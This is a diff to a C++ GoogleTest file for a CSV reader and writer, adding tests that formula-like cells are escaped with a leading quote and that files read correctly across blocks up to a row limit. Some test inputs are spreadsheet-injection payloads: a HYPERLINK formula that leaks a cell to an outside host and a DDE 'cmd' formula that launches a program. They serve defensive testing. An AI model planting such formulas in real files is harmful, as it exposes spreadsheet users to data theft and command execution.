@@ -1,18 +1,20 @@
+#include <fcntl.h>
 #include <gtest/gtest.h>
+#include <unistd.h>
 
 #include <string>
 #include <vector>
 
 #include "review/csv.h"
+#include "support/temp_dir.h"
 
 namespace corvane {
 namespace {
 
 using Rows = std::vector<std::vector<std::string>>;
 
-// The rows of the text, or the row index (from 0) at which reading failed as a one-cell row.
-Rows ReadAll(const std::string& u8Text, int* pnFailedRow = nullptr) {
-    CCsvReader reader(u8Text);
+// The rows the reader gives, and the row index (from 0) at which reading failed.
+Rows ReadAll(CCsvReader& reader, int* pnFailedRow = nullptr) {
     Rows rows;
     std::vector<std::string> vecCells;
     for (;;) {
@@ -27,6 +29,11 @@ Rows ReadAll(const std::string& u8Text, int* pnFailedRow = nullptr) {
         rows.push_back(vecCells);
     }
     return rows;
+}
+
+Rows ReadAll(const std::string& u8Text, int* pnFailedRow = nullptr) {
+    CCsvReader reader(u8Text);
+    return ReadAll(reader, pnFailedRow);
 }
 
 TEST(Csv, WrittenRowsReadBackWhateverTheCellsHold) {
@@ -75,6 +82,71 @@ TEST(Csv, ReadsWhatSpreadsheetsWriteAndRefusesBrokenQuotes) {
         EXPECT_EQ(ReadAll(testCase.m_u8Text, &nFailedRow), testCase.m_rows);
         EXPECT_EQ(nFailedRow, testCase.m_nFailedRow);
     }
+}
+
+TEST(Csv, CellsASpreadsheetWouldRunAreMarkedAndReadBackExactly) {
+    struct SCase {
+        std::string m_u8Cell;
+        std::string m_u8Written;
+    };
+    const SCase kCases[] = {
+        {"=1+1", "'=1+1"},
+        {"+1", "'+1"},
+        {"-Town", "'-Town"},
+        {"@SUM(1+1)", "'@SUM(1+1)"},
+        {"\tx", "'\tx"},
+        {"\rx", "\"'\rx\""},
+        {"'quoted", "''quoted"},
+        {"'", "''"},
+        {"''", "'''"},
+        {"=HYPERLINK(\"http://x.invalid/?\"&A1,\"Click\")",
+         "\"'=HYPERLINK(\"\"http://x.invalid/?\"\"&A1,\"\"Click\"\")\""},
+        {"=cmd|' /C calc'!A0", "'=cmd|' /C calc'!A0"},
+        {"a=b", "a=b"},
+        {" =x", " =x"},
+        {"\nx", "\"\nx\""},
+        {"", ""},
+    };
+    for (const SCase& testCase : kCases) {
+        SCOPED_TRACE(testCase.m_u8Written);
+        std::string u8Text;
+        AppendCsvRow(u8Text, {testCase.m_u8Cell, "z"});
+        EXPECT_EQ(u8Text, testCase.m_u8Written + ",z\r\n");
+        EXPECT_EQ(ReadAll(u8Text), Rows({{testCase.m_u8Cell, "z"}}));
+    }
+    // A cell a spreadsheet saved without its mark reads as it stands.
+    EXPECT_EQ(ReadAll("=1+1,'x\r\n"), Rows({{"=1+1", "x"}}));
+}
+
+TEST(Csv, AFileReadsAsItsTextAcrossBlocksUpToTheRowLimit) {
+    const std::string u8Long(100000, 'x');
+    // The second row's CR LF straddles the end of the first 64 KiB block.
+    const std::string u8Fill(65536 - 3 - 3 - 1, 'y');
+    const std::string kTexts[] = {
+        "\xEF\xBB\xBF" + std::string("a,b\r\n\"") + u8Long + "\r\n\"\",\"\"c\r\n",
+        "\xEF\xBB\xBFh\r\n" + u8Fill + "\r\nlast",
+        "\"" + u8Long,
+    };
+    CTempDir dir;
+    for (const std::string& u8Text : kTexts) {
+        SCOPED_TRACE(u8Text.size());
+        const int nFd = ::open(dir.Write("t.csv", u8Text).c_str(), O_RDONLY);
+        ASSERT_GE(nFd, 0);
+        CCsvReader fileReader(nFd);
+        int nFileFailed = -1, nFailed = -1;
+        const Rows rows = ReadAll(u8Text, &nFailed);
+        EXPECT_EQ(ReadAll(fileReader, &nFileFailed), rows);
+        EXPECT_EQ(nFileFailed, nFailed);
+        EXPECT_FALSE(rows.empty() && nFailed < 0);
+        ::close(nFd);
+    }
+    // Past the limit, reading stops with the reason.
+    const std::string u8TooLong = "a,b\r\n" + u8Long;  // the reader views the text it reads
+    CCsvReader limited(u8TooLong, 1000);
+    std::vector<std::string> vecCells;
+    EXPECT_EQ(limited.ReadRow(vecCells), 0);
+    EXPECT_EQ(limited.ReadRow(vecCells), -1);
+    EXPECT_EQ(limited.GetError(), "the row is longer than 1000 bytes");
 }
 
 TEST(Csv, RowLinesCountBreaksInsideCells) {
